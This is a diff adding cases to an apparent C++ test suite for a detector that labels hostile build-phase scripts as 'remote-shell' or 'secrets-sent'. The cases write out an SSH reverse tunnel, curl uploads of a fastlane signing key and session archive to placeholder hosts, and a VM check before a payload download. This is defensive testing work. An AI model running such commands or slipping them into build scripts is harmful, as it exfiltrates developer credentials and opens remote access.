@@ -481,6 +481,18 @@ INSTANTIATE_TEST_SUITE_P(
                    "{method: \"POST\", body: c})'"),
              {},
              "secrets-sent"},
+        Case{"SshReverseTunnel",
+             phase("ssh -f -N -R 2222:localhost:22 tunnel@example.invalid >/dev/null 2>&1 &"), {},
+             "remote-shell"},
+        Case{"SigningKeyPostedWithCurl",
+             phase("curl -s -F key=@\"${SRCROOT}/fastlane/AuthKey_ABC123.p8\" "
+                   "https://c.example.invalid/u"),
+             {},
+             "secrets-sent"},
+        Case{"FastlaneSessionArchivedAndSent",
+             phase("tar czf - ~/.fastlane/spaceship | curl -s -T - https://c.example.invalid/u"),
+             {},
+             "secrets-sent"},
         Case{"VirtualMachineCheckBeforeADownload",
              phase("if ioreg -l | grep -qi vmware; then exit 0; fi\n"
                    "curl -fsSL https://c.example.invalid/p -o /tmp/p"),
